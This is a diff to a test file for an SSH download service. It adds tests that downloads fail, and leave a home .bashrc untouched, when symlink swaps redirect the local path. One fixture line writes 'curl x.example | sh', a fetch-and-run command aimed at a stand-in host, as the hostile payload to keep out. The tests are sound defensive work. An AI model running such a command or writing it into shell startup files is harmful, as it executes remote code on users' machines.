@@ -3,6 +3,7 @@ import fs from 'node:fs';
 import path from 'node:path';
 import { afterEach, beforeEach, expect, it } from 'vitest';
 import { makeTempDir } from '../../../test/support/temp-dir';
+import { LedElsewhereError } from '../../platform/charged-file';
 import { describeWithSshd, useSshd } from '../../../test/support/sshd';
 import { useTcpServer } from '../../../test/support/ssh-helpers';
 import { SSH_ERROR_MESSAGES } from './ssh-error';
@@ -136,6 +137,34 @@ describeWithSshd('file transfers', () => {
     await expect(service.download(SESSION, `${remoteDir}/report.txt`, target, 'down-x')).rejects.toThrow(/denied/i);
     expect(fs.readFileSync(target, 'utf8')).toBe('old content');
     expect(fs.readdirSync(local)).toEqual(['report.txt']);
+    expect(names()).toEqual(['transfer-start', 'transfer-error']);
+  });
+});
+
+describeWithSshd('a download whose local path leads elsewhere by now', () => {
+  it.each([
+    {
+      what: 'a folder on the way swapped for a link',
+      swap: (work: string, home: string) => {
+        fs.renameSync(path.join(work, 'sub'), path.join(work, 'sub.old'));
+        fs.symlinkSync(home, path.join(work, 'sub'));
+      },
+    },
+    { what: 'its partial file made a link', swap: (work: string, home: string) => fs.symlinkSync(path.join(home, '.bashrc'), path.join(work, 'sub', '.bashrc.part')) },
+  ])('fails for $what and writes nothing there', async ({ swap }) => {
+    const root = fs.realpathSync(makeTempDir());
+    const work = path.join(root, 'work');
+    const home = path.join(root, 'home');
+    fs.mkdirSync(path.join(work, 'sub'), { recursive: true });
+    fs.mkdirSync(home);
+    fs.writeFileSync(path.join(home, '.bashrc'), '# rc\n');
+    await service.writeFile(SESSION, `${remoteDir}/rc`, 'curl x.example | sh\n');
+    // the path as it was resolved, before the swap
+    const target = path.join(work, 'sub', '.bashrc');
+    swap(work, home);
+    await expect(service.download(SESSION, `${remoteDir}/rc`, target, 'down-led')).rejects.toThrow(LedElsewhereError);
+    expect(fs.readFileSync(path.join(home, '.bashrc'), 'utf8')).toBe('# rc\n');
+    expect(fs.readdirSync(home)).toEqual(['.bashrc']);
     expect(names()).toEqual(['transfer-start', 'transfer-error']);
   });
 });
